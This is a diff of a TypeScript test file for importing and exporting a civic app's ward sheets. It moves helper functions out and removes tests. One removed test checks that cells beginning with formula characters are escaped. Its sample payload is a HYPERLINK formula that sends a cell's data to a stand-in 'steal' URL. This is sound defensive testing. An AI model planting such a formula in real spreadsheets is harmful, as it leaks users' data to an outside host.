@@ -1,7 +1,6 @@
 import {
   cpSync,
   mkdirSync,
-  mkdtempSync,
   readdirSync,
   readFileSync,
   rmSync,
@@ -9,121 +8,29 @@ import {
   writeFileSync,
 } from 'node:fs';
 import { execFileSync } from 'node:child_process';
-import { tmpdir } from 'node:os';
 import path from 'node:path';
-import { afterAll, beforeAll, describe, expect, it } from 'vitest';
-import type { Connection, Db } from '../src/db/connect.ts';
+import { beforeAll, describe, expect, it } from 'vitest';
 import { DEMO_WARD_FOLDER } from '../src/seed/demo-ward.ts';
-import { exportWard } from '../src/ward/exportWard.ts';
-import { importWard, type ImportResult } from '../src/ward/importWard.ts';
-import { readSheet, sheetText } from '../src/ward/sheetFiles.ts';
 import { tinyPng } from './pictures.ts';
-import { openDatabase } from './helpers.ts';
+import {
+  appendLine,
+  countsOf,
+  db,
+  demoCopy,
+  editLine,
+  exportedFrom,
+  filesOf,
+  lineOf,
+  rowsIn,
+  run,
+  scratch,
+  snapshot,
+  totals,
+  uploadDir,
+  useImportDatabase,
+} from './wardImportKit.ts';
 
-const scratch = mkdtempSync(path.join(tmpdir(), 'orvanta-ward-'));
-const uploadDir = path.join(scratch, 'uploads');
-let connection: Connection;
-let drop: () => Promise<void>;
-let db: Db;
-let folders = 0;
-
-beforeAll(async () => {
-  ({ connection, drop } = await openDatabase());
-  db = connection.db;
-});
-afterAll(async () => {
-  await connection?.db.destroy();
-  await drop?.();
-  rmSync(scratch, { recursive: true, force: true });
-});
-
-/** A copy of the demo folder to change. */
-function demoCopy(): string {
-  const folder = path.join(scratch, `sheets-${(folders += 1)}`);
-  cpSync(DEMO_WARD_FOLDER, folder, { recursive: true });
-  return folder;
-}
-
-/** Every file of a folder (and its sub-folders) by relative path. */
-function filesOf(folder: string): Record<string, string> {
-  const files: Record<string, string> = {};
-  for (const entry of readdirSync(folder, { recursive: true, withFileTypes: true })) {
-    if (!entry.isFile()) continue;
-    const full = path.join(entry.parentPath, entry.name);
-    // Sheets as text, so a failing comparison shows the rows that differ.
-    const data = readFileSync(full);
-    files[path.relative(folder, full)] = entry.name.endsWith('.csv')
-      ? data.toString('utf8')
-      : data.toString('base64');
-  }
-  return files;
-}
-
-/** The ward as the database holds it, told as its sheets. */
-/**
- * The files an export writes for a folder whose place sheets carry no positions: the same,
- * with the position columns added empty.
- */
-function exportedFrom(folder: string): Record<string, string> {
-  const files = filesOf(folder);
-  for (const sheet of ['localities.csv', 'buildings.csv']) {
-    const [header, ...rows] = (files[sheet] ?? '').split('\n');
-    if (header === undefined || header.includes('latitude')) continue;
-    files[sheet] = [
-      `${header},latitude,longitude`,
-      ...rows.map((row) => (row === '' ? row : `${row},,`)),
-    ].join('\n');
-  }
-  return files;
-}
-
-async function snapshot(): Promise<Record<string, string>> {
-  const folder = path.join(scratch, `export-${(folders += 1)}`);
-  await exportWard(db, { folder, uploadDir });
-  return filesOf(folder);
-}
-
-const run = (folder: string, dryRun = false) => importWard(db, { folder, uploadDir, dryRun });
-
-function countsOf(result: ImportResult, kind: string) {
-  const found = result.counts.find((c) => c.kind === kind);
-  if (!found) throw new Error(`no counts for ${kind}`);
-  return found.counts;
-}
-
-const totals = (result: ImportResult) =>
-  result.counts.reduce(
-    (sum, { counts }) => ({
-      created: sum.created + counts.created,
-      updated: sum.updated + counts.updated,
-      unchanged: sum.unchanged + counts.unchanged,
-    }),
-    { created: 0, updated: 0, unchanged: 0 },
-  );
-
-const linesOf = (target: string) => readFileSync(target, 'utf8').replace(/\n$/, '').split('\n');
-
-/** Replaces one line of a sheet (1 is the header). */
-function editLine(folder: string, file: string, line: number, text: string): void {
-  const target = path.join(folder, file);
-  const lines = linesOf(target);
-  lines[line - 1] = text;
-  writeFileSync(target, `${lines.join('\n')}\n`);
-}
-
-/** Adds a line at the end of a sheet; answers its number. */
-function appendLine(folder: string, file: string, text: string): number {
-  const target = path.join(folder, file);
-  const lines = [...linesOf(target), text];
-  writeFileSync(target, `${lines.join('\n')}\n`);
-  return lines.length;
-}
-
-const lineOf = (folder: string, file: string, line: number) =>
-  readFileSync(path.join(folder, file), 'utf8').split('\n')[line - 1];
-
-const rowsIn = (folder: string, file: string) =>
-  readFileSync(path.join(folder, file), 'utf8').trimEnd().split('\n').length - 1;
+useImportDatabase();
 
 describe('a ward import into an empty database', () => {
   it('writes nothing on a dry run but counts every row as created', async () => {
@@ -536,241 +443,5 @@ describe('bad rows', () => {
       expect(result.written).toBe(false);
     }
     expect(await goodRowWritten()).toBe(false);
-  });
-});
-
-describe('cells a spreadsheet would run as formulas', () => {
-  it.each([
-    ['=HYPERLINK("http://x.example","click")', `"'=HYPERLINK(""http://x.example"",""click"")"`],
-    ['+91 98220 00000', "'+91 98220 00000"],
-    ['-rest of the text', "'-rest of the text"],
-    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
-    ['\tTabbed', "'\tTabbed"],
-    ['\rReturned', `"'\rReturned"`],
-    ["'=quoted already", "''=quoted already"],
-    ['-12.5', '-12.5'],
-    ["O'Brien", "O'Brien"],
-    ["'plain quote", "'plain quote"],
-  ])('writes %j as %j and reads it back as it was', async (cell, written) => {
-    const folder = mkdtempSync(path.join(scratch, 'cells-'));
-    writeFileSync(path.join(folder, 'sheet.csv'), sheetText(['cell'], [{ cell }]));
-    expect(readFileSync(path.join(folder, 'sheet.csv'), 'utf8')).toBe(`cell\n${written}\n`);
-    expect((await readSheet(folder, 'sheet.csv', ['cell'])).rows[0]?.cells.cell).toBe(cell);
-  });
-
-  it('exports an officer named with a formula guarded, and imports it back unchanged', async () => {
-    const formula = '=HYPERLINK("http://x.example/steal?"&A1,"Rohan")';
-    await db
-      .updateTable('appUser')
-      .set({ firstName: formula })
-      .where('mobileNumber', '=', '9000000003')
-      .execute();
-    const exported = await snapshot();
-    expect(exported['accounts.csv']).toContain(`'=HYPERLINK(`);
-    expect(exported['accounts.csv']).not.toMatch(/,"?=HYPERLINK/);
-    const folder = path.join(scratch, `export-${folders}`);
-    const again = await run(folder);
-    expect(again.issues).toEqual([]);
-    expect(countsOf(again, 'accounts')).toMatchObject({ created: 0, updated: 0 });
-    const officer = await db
-      .selectFrom('appUser')
-      .select('firstName')
-      .where('mobileNumber', '=', '9000000003')
-      .executeTakeFirstOrThrow();
-    expect(officer.firstName).toBe(formula);
-  });
-});
-
-describe('positions of localities and buildings', () => {
-  /** Gives a copy's place sheets the position columns, with the cells a row names. */
-  function withPositions(folder: string, cells: Record<string, string> = {}): void {
-    for (const sheet of ['localities.csv', 'buildings.csv']) {
-      const [header, ...rows] = linesOf(path.join(folder, sheet));
-      const at = header.split(',').indexOf(sheet === 'localities.csv' ? 'locality' : 'building');
-      const name = (row: string) => row.split(',')[at] ?? '';
-      writeFileSync(
-        path.join(folder, sheet),
-        `${[`${header},latitude,longitude`, ...rows.map((r) => `${r},${cells[name(r)] ?? ','}`)].join('\n')}\n`,
-      );
-    }
-  }
-  const positionOf = async (table: 'locality' | 'building', name: string) =>
-    table === 'locality'
-      ? db
-          .selectFrom('locality')
-          .select(['latitude', 'longitude'])
-          .where('localityName', '=', name)
-          .executeTakeFirstOrThrow()
-      : db
-          .selectFrom('building')
-          .select(['latitude', 'longitude'])
-          .where('buildingName', '=', name)
-          .executeTakeFirstOrThrow();
-
-  it('writes them on import, gives them back on export, and keeps them for a sheet without them', async () => {
-    const folder = demoCopy();
-    withPositions(folder, {
-      Kelvara: '18.5201,73.8521',
-      'Sunrise Heights B Wing': '-18.5,73.86',
-    });
-    const result = await run(folder);
-    expect(result.issues).toEqual([]);
-    expect(await positionOf('locality', 'Kelvara')).toEqual({
-      latitude: 18.5201,
-      longitude: 73.8521,
-    });
-    expect(await positionOf('building', 'Sunrise Heights B Wing')).toEqual({
-      latitude: -18.5,
-      longitude: 73.86,
-    });
-    expect(await positionOf('locality', 'Ostin')).toEqual({ latitude: null, longitude: null });
-
-    const exported = await snapshot();
-    expect(exported['localities.csv']).toContain('\nWard 70,Kelvara,केलवरा,केलवरा,18.5201,73.8521\n');
-    expect(exported['localities.csv']).toContain('\nWard 70,Ostin,ओस्टिन,ओस्टिन,,\n');
-    expect(exported['buildings.csv']).toMatch(/^ward,boothGroup,building,latitude,longitude\n/);
-    expect(exported['buildings.csv']).toContain(',Sunrise Heights B Wing,-18.5,73.86\n');
-    // The export imports back as it is.
-    const again = await run(path.join(scratch, `export-${folders}`));
-    expect(again.issues).toEqual([]);
-    expect(countsOf(again, 'localities')).toMatchObject({ created: 0, updated: 0 });
-    expect(countsOf(again, 'buildings')).toMatchObject({ created: 0, updated: 0 });
-
-    // An older sheet, without the columns, imports and leaves the positions as they are.
-    const older = demoCopy();
-    const before = await run(older, true);
-    expect(before.issues).toEqual([]);
-    expect(countsOf(before, 'localities')).toMatchObject({ updated: 0 });
-    expect((await run(older)).written).toBe(true);
-    expect(await positionOf('locality', 'Kelvara')).toEqual({
-      latitude: 18.5201,
-      longitude: 73.8521,
-    });
-
-    // Emptied cells unset a position.
-    const cleared = demoCopy();
-    withPositions(cleared, { 'Sunrise Heights B Wing': '-18.5,73.86' });
-    const unset = await run(cleared);
-    expect(unset.issues).toEqual([]);
-    expect(countsOf(unset, 'localities')).toMatchObject({ updated: 1 });
-    expect(await positionOf('locality', 'Kelvara')).toEqual({ latitude: null, longitude: null });
-  });
-
-  it.each([
-    [
-      'a latitude without a longitude',
-      'localities.csv',
-      'Kelvara',
-      '18.52,',
-      'longitude',
-      /is needed with the other one/,
-    ],
-    [
-      'a longitude without a latitude',
-      'localities.csv',
-      'Kelvara',
-      ',73.85',
-      'latitude',
-      /is needed with the other one/,
-    ],
-    [
-      'a latitude past the pole',
-      'localities.csv',
-      'Ostin',
-      '91,73.85',
-      'latitude',
-      /"91" is not a number from -90 to 90/,
-    ],
-    [
-      'a longitude out of range',
-      'buildings.csv',
-      'Sunrise Heights A Wing',
-      '18.5,181',
-      'longitude',
-      /"181" is not a number from -180 to 180/,
-    ],
-    [
-      'a word for a latitude',
-      'buildings.csv',
-      'Sunrise Heights A Wing',
-      'north,73.85',
-      'latitude',
-      /"north" is not a number/,
-    ],
-  ])(
-    'refuses %s as a bad row naming the column',
-    async (_case, file, name, cells, column, problem) => {
-      const folder = demoCopy();
-      withPositions(folder, { [name]: cells });
-      const line = linesOf(path.join(folder, file)).findIndex((l) => l.includes(`,${name},`)) + 1;
-      const before = await snapshot();
-      const result = await run(folder);
-      expect(result.written).toBe(false);
-      expect(result.issues).toEqual([
-        expect.objectContaining({ file, line, column, problem: expect.stringMatching(problem) }),
-      ]);
-      expect(await snapshot()).toEqual(before);
-    },
-  );
-});
-
-describe('Hindi and Marathi spellings of fund and booth-group names', () => {
-  const spelled = async () => ({
-    fund: await db
-      .selectFrom('budget')
-      .select(['idBudget', 'budgetDescriptionHi', 'budgetDescriptionMr'])
-      .where('budgetDescription', '=', 'Special fund for the storm-water drains')
-      .executeTakeFirstOrThrow(),
-    group: await db
-      .selectFrom('boothGroup')
-      .select(['idBoothGroup', 'boothGroupNameHi', 'boothGroupNameMr'])
-      .where('boothGroupName', '=', 'Booth Group C')
-      .executeTakeFirstOrThrow(),
-  });
-
-  it('change in place, come back on export, and may be left out of a sheet', async () => {
-    await run(DEMO_WARD_FOLDER);
-    const before = await spelled();
-    const folder = demoCopy();
-    editLine(
-      folder,
-      'budgets.csv',
-      2,
-      'Ward 70,2026-27,Special fund,Special fund for the storm-water drains,₹ 45 Lakh,नाला निधि,',
-    );
-    editLine(folder, 'booth-groups.csv', 4, 'Ward 70,Ostin,Booth Group C,,गट क');
-    const result = await run(folder);
-    expect(result.issues).toEqual([]);
-    expect(countsOf(result, 'budgets')).toMatchObject({ created: 0, updated: 1 });
-    expect(countsOf(result, 'booth groups')).toMatchObject({ created: 0, updated: 1 });
-    expect(await spelled()).toEqual({
-      fund: {
-        idBudget: before.fund.idBudget,
-        budgetDescriptionHi: 'नाला निधि',
-        budgetDescriptionMr: null,
-      },
-      group: {
-        idBoothGroup: before.group.idBoothGroup,
-        boothGroupNameHi: null,
-        boothGroupNameMr: 'गट क',
-      },
-    });
-    const exported = await snapshot();
-    const edited = filesOf(folder);
-    for (const sheet of ['budgets.csv', 'booth-groups.csv']) {
-      expect(exported[sheet]).toBe(edited[sheet]);
-    }
-
-    // A ward's older sheets, without the columns, still import.
-    const older = demoCopy();
-    for (const sheet of ['budgets.csv', 'booth-groups.csv']) {
-      const lines = linesOf(path.join(older, sheet)).map((l) =>
-        l.split(',').slice(0, -2).join(','),
-      );
-      writeFileSync(path.join(older, sheet), `${lines.join('\n')}\n`);
-    }
-    expect((await run(older)).issues).toEqual([]);
-    await run(DEMO_WARD_FOLDER);
-    expect(await spelled()).toEqual(before);
   });
 });
